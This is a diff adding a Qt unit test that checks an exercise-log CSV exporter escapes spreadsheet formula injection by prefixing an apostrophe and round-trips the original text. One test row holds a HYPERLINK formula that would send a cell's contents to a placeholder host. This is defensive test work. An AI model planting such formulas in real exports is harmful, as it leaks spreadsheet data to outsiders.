@@ -105,6 +105,51 @@ private slots:
         QCOMPARE(read.entries.size(), entries);
     }
 
+    // Texts a spreadsheet would run as formulas are written after an
+    // apostrophe and read back exactly; numbers, dates and other texts are
+    // written as they are.
+    void formulaTextsAreWrittenAsText_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("cell");
+        QTest::newRow("link") << "=HYPERLINK(\"http://x/?a=\"&D3,\"Open\")"
+                              << "\"'=HYPERLINK(\"\"http://x/?a=\"\"&D3,\"\"Open\"\")\"";
+        QTest::newRow("sum") << "=2*21"
+                             << "'=2*21";
+        QTest::newRow("plus") << "+1"
+                              << "'+1";
+        QTest::newRow("minus") << "-bench"
+                               << "'-bench";
+        QTest::newRow("at") << "@SUM(A1)"
+                            << "'@SUM(A1)";
+        QTest::newRow("tab") << "\t=1"
+                             << "'\t=1";
+        QTest::newRow("carriage return") << "\r=1"
+                                         << "\"'\r=1\"";
+        QTest::newRow("apostrophe before a formula") << "'=1"
+                                                     << "''=1";
+        QTest::newRow("apostrophe before text") << "'tis"
+                                                << "'tis";
+        QTest::newRow("plain") << "Bench press"
+                               << "Bench press";
+    }
+    void formulaTextsAreWrittenAsText()
+    {
+        QFETCH(QString, text);
+        QFETCH(QString, cell);
+        ExerciseLogTable table;
+        table.fields = QStringList{"LikesToBeCalled", "Date", "ExerciseNickName", "Weight"};
+        table.rows.append({text, QDate(2024, 2, 1), QStringLiteral("Squat"), -2.5});
+        const QByteArray csv = LogCsv::Write(table);
+        QCOMPARE(QString::fromUtf8(csv).split(QStringLiteral("\r\n")).value(1),
+                 cell + QStringLiteral(",2024-02-01,Squat,-2.5"));
+        const LogCsv::Read read = LogCsv::Parse(csv, kFields, kNumbers, kDates);
+        QVERIFY2(read.problems.isEmpty(), qPrintable(read.problems.join(u'\n')));
+        QCOMPARE(read.entries.size(), 1);
+        QCOMPARE(read.entries.first().values.value("LikesToBeCalled").toString(), text);
+        QCOMPARE(read.entries.first().values.value("Weight").toDouble(), -2.5);
+    }
+
     // An export imported into an empty log gives the same log; importing it
     // again adds nothing.
     void exportImportRoundTrip()
